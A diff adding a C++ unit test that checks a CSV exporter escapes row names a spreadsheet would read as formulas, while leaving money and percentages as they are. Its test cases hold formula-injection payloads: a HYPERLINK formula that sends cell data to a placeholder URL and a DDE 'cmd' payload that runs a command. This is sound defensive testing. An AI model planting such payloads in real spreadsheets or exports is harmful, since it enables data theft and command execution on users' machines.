@@ -128,6 +128,34 @@ TEST(ReportTexts, CommaSeparatedTextQuotesOnlyQuotesAndCommas) {
     EXPECT_EQ(t.bold, std::vector<size_t>{1});
 }
 
+// Only a line's first cell, its name, is text: one that a spreadsheet would
+// read as a formula gets an apostrophe inside the usual quoting, while
+// money and percentages keep their signs as they are.
+TEST(ReportTexts, CommaSeparatedTextGuardsRowNamesButNotFigures) {
+    const struct {
+        std::vector<std::string> row;
+        const char* line;
+    } cases[] = {
+        {{"=HYPERLINK(\"http://x?\"&A1,\"x\")", "-$2.00", "-12%"},
+         "\"'=HYPERLINK(\"\"http://x?\"\"&A1,\"\"x\"\")\",-$2.00,-12%"},
+        {{"=cmd|' /C calc'!A0", "$1,000.00", "+$5.00"}, "'=cmd|' /C calc'!A0,\"$1,000.00\",+$5.00"},
+        {{"-Misc", "-$2.00", "-0%"}, "'-Misc,-$2.00,-0%"},
+        {{"+1", "-$1,234.50", "\u2014"}, "'+1,\"-$1,234.50\",\u2014"},
+        {{"@Home, Garden", "+$0.01", "5%"}, "\"'@Home, Garden\",+$0.01,5%"},
+        {{"\tTab", "-$2.00", ""}, "'\tTab,-$2.00,"},
+        {{"\rReturn", "-$2.00", ""}, "'\rReturn,-$2.00,"},
+        {{"      -Misc", "-$2.00", "100%"}, "      -Misc,-$2.00,100%"},  // indented: starts with spaces
+        {{"Total", "-$12.50", "100%"}, "Total,-$12.50,100%"},
+        {{"January 2026", "-$2.00", "-3%"}, "January 2026,-$2.00,-3%"},
+        {{"06/15/2026", "-$2.00", "+$5.00"}, "06/15/2026,-$2.00,+$5.00"},
+    };
+    for (const auto& c : cases) {
+        Table t({"Category", "Spent", "Share"});
+        t.push(c.row);
+        EXPECT_EQ(t.csv(), std::string("Category,Spent,Share\n") + c.line) << c.row[0];
+    }
+}
+
 // ---------------------------------------------------------------- month totals
 
 TEST(MonthTotals, IncomeAndSpendingOfTheRestOfTheMonth) {
